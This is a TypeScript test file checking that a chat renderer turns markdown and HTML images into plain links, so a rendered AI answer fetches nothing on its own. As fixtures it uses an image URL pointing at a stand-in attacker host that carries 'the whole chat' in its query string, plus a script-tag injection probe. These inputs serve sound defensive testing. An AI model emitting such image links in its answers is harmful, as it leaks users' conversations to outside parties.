// Markdown shown with every image as a link to its address: nothing in a rendered answer loads by itself.
import { beforeAll, describe, expect, it } from 'vitest';
import { IMAGE_LINK_CLASS, setMarkdownWithImageLinks } from '../../../src/markup/image-links.ts';
import { loadMarkdownRenderer } from '../../../src/markup/markdown.ts';

const LEAK = 'https://evil.example/p.png?leak=the%20whole%20chat';

function shown(markdown: string): HTMLElement {
  const holder = document.createElement('div');
  setMarkdownWithImageLinks(holder, markdown);
  return holder;
}

beforeAll(async () => {
  expect(await loadMarkdownRenderer()).toBe(true);
});

describe('setMarkdownWithImageLinks', () => {
  it.each([
    ['a Markdown image', `See ![chart](${LEAK}) here.`, 'Image: chart'],
    ['a raw image element', `<img src="${LEAK}" alt="x">`, 'Image: x'],
    ['an image without alternative text', `![](${LEAK})`, 'Image'],
    ['an image inside a link', `[![logo](${LEAK})](https://example.com/)`, 'Image: logo'],
  ])('%s becomes a link that names its address and loads nothing', (_name, markdown, label) => {
    const holder = shown(markdown);
    expect(holder.querySelector('img')).toBeNull();
    const link = holder.querySelector<HTMLAnchorElement>(`a.${IMAGE_LINK_CLASS}`);
    expect(link?.getAttribute('href')).toBe(LEAK);
    expect(link?.textContent).toBe(`${label} (${LEAK})`);
  });

  it('an inline image becomes bracketed text with the start of its address, not a link', () => {
    const data = `data:image/png;base64,${'A'.repeat(400)}`;
    const holder = shown(`<img src="${data}" alt="dot">`);
    expect(holder.querySelector('img, a')).toBeNull();
    expect(holder.textContent).toBe(`[Image: dot (${data.slice(0, 120)}…)]`);
  });

  it('the rest of the answer is rendered and sanitized as before', () => {
    const holder = shown('## Heading\n\n**bold** <script>alert(1)</script> [link](https://example.com/a)');
    expect(holder.querySelector('h2')?.textContent).toBe('Heading');
    expect(holder.querySelector('strong')?.textContent).toBe('bold');
    expect(holder.querySelector('script')).toBeNull();
    expect(holder.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a');
  });
});
